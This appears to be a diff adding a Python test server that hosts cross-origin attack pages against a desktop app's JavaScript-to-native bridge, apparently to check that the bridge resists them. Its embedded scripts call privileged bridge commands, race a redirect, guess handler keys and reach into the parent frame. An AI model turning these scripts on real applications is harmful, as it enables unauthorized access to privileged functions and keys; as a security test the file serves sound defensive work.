@@ -1,0 +1,165 @@
+#!/usr/bin/python3
+"""A web site of another origin for the page-bridge attacks: HTTP on 127.0.0.2 at a free port.
+
+  foreign_site.py PORT_FILE      serves until killed; writes its port to PORT_FILE once up
+
+  /attack?server=BASE  calls app_key and other commands every 20 ms; after 300 ms sets
+                       location.href to /redirect, which answers 302 to a server page that
+                       answers after 200 ms
+  /frame?server=BASE   meant for an iframe inside a server page: looks for the message handler
+                       and posts to it directly, reaches for its host page, and calls commands
+  /redirect?to=U       302 to U
+  POST /report, GET /reports   what the pages reported
+"""
+
+import http.server
+import json
+import sys
+import threading
+import urllib.parse
+
+REPORT = r"""
+// keepalive: a report sent while the document is on its way out still arrives.
+function report(value) {
+  return fetch("/report", {method: "POST", body: JSON.stringify(value), keepalive: true})
+      .catch(function () {});
+}
+"""
+
+ATTACK = REPORT + r"""
+const server = new URLSearchParams(location.search).get("server");
+const commands = [
+  ["app_key", {}],
+  ["set_attention", {count: 4444}],
+  ["tab_view_show", {tab: "evil", address: server + "/d/evil", close: false}],
+  ["update_check", {}],
+  ["tab_view_own", {tab: "evil"}],
+  ["window_full_screen", {}],
+];
+let navigating = false;
+const tally = {calls: 0, calls_navigating: 0, answers: 0, answers_navigating: 0, granted: [], errors: {}};
+function round() {
+  for (const [cmd, args] of commands) {
+    if (cmd !== "app_key" && tally.calls % 5 !== 0) continue;
+    const during = navigating;
+    tally.calls++;
+    if (during) tally.calls_navigating++;
+    window.__VELUN_BRIDGE__.invoke(cmd, args).then(function (value) {
+      tally.answers++;
+      if (navigating) tally.answers_navigating++;
+      tally.granted.push({cmd: cmd, value: value});
+      report({event: "granted", cmd: cmd, value: value});
+    }, function (error) {
+      tally.answers++;
+      if (navigating) tally.answers_navigating++;
+      tally.errors[String(error)] = (tally.errors[String(error)] || 0) + 1;
+    });
+  }
+}
+round();
+setInterval(round, 20);
+setInterval(function () { report({event: "tally", tally: tally}); }, 50);
+addEventListener("pagehide", function () { report({event: "tally", tally: tally}); });
+setTimeout(function () {
+  navigating = true;
+  location.href = "/redirect?to=" + encodeURIComponent(server + "/test/invoke?cmd=app_key&respond_after=200");
+}, 300);
+"""
+
+FRAME = REPORT + r"""
+const server = new URLSearchParams(location.search).get("server");
+const handlers = window.webkit && window.webkit.messageHandlers;
+const handler = handlers && handlers.velun;
+report({event: "handler", present: !!handler, webkit: typeof window.webkit});
+if (handler) {
+  // Any key it can get: none is to be had, so it tries the empty one and a guess.
+  for (const key of ["", "00000000000000000000000000000000"]) {
+    try {
+      handler.postMessage(key + "\n" + server + "\n" + JSON.stringify({cmd: "set_attention", payload: {count: 4444}}));
+    } catch (e) {}
+  }
+}
+const bridge = window.__VELUN_BRIDGE__;
+report({event: "bridge", own: bridge ? Object.getOwnPropertyNames(bridge).join(",") : "none",
+        text: bridge ? JSON.stringify(bridge) : ""});
+try {
+  parent.document.dispatchEvent(new CustomEvent("velun-bridge-call", {
+    detail: "1 " + JSON.stringify({cmd: "set_attention", payload: {count: 4444}}), cancelable: true}));
+  report({event: "parent", reached: true});
+} catch (e) {
+  report({event: "parent", reached: false, error: String(e)});
+}
+for (const [cmd, args] of [["set_attention", {count: 4444}], ["app_key", {}],
+                           ["tab_view_show", {tab: "evil", address: server + "/d/evil", close: false}],
+                           ["update_check", {}]]) {
+  bridge.invoke(cmd, args).then(function (value) { report({event: "invoke", cmd: cmd, ok: true, value: value}); },
+                                function (error) { report({event: "invoke", cmd: cmd, ok: false, error: String(error)}); });
+}
+"""
+
+
+def page(script):
+    return ("<!doctype html><html><head><meta charset=\"utf-8\"><title>foreign</title></head>"
+            "<body><p>another site</p><script>%s</script></body></html>" % script).encode()
+
+
+class Site:
+    def __init__(self):
+        self.lock = threading.Lock()
+        self.reports = []
+
+
+def make_handler(site):
+    class Handler(http.server.BaseHTTPRequestHandler):
+        def log_message(self, format, *args):
+            pass
+
+        def send(self, code, kind, body, extra=()):
+            self.send_response(code)
+            self.send_header("Content-Type", kind)
+            self.send_header("Content-Length", str(len(body)))
+            self.send_header("Cache-Control", "no-store")
+            for name, value in extra:
+                self.send_header(name, value)
+            self.end_headers()
+            self.wfile.write(body)
+
+        def do_GET(self):
+            url = urllib.parse.urlsplit(self.path)
+            if url.path == "/attack":
+                return self.send(200, "text/html", page(ATTACK))
+            if url.path == "/frame":
+                return self.send(200, "text/html", page(FRAME))
+            if url.path == "/redirect":
+                target = urllib.parse.parse_qs(url.query).get("to", ["/"])[0]
+                return self.send(302, "text/plain", b"", [("Location", target)])
+            if url.path == "/reports":
+                with site.lock:
+                    return self.send(200, "application/json", json.dumps(site.reports).encode())
+            return self.send(404, "text/plain", b"not found\n")
+
+        def do_POST(self):
+            length = int(self.headers.get("Content-Length") or 0)
+            try:
+                report = json.loads(self.rfile.read(length))
+            except ValueError:
+                return self.send(400, "text/plain", b"not JSON\n")
+            with site.lock:
+                site.reports.append(report)
+            return self.send(200, "application/json", b"{}")
+
+    return Handler
+
+
+def main():
+    site = Site()
+    httpd = http.server.ThreadingHTTPServer(("127.0.0.2", 0), make_handler(site))
+    with open(sys.argv[1] + ".tmp", "w") as f:
+        f.write(str(httpd.server_address[1]))
+    import os
+    os.rename(sys.argv[1] + ".tmp", sys.argv[1])
+    httpd.serve_forever()
+
+
+if __name__ == "__main__":
+    main()
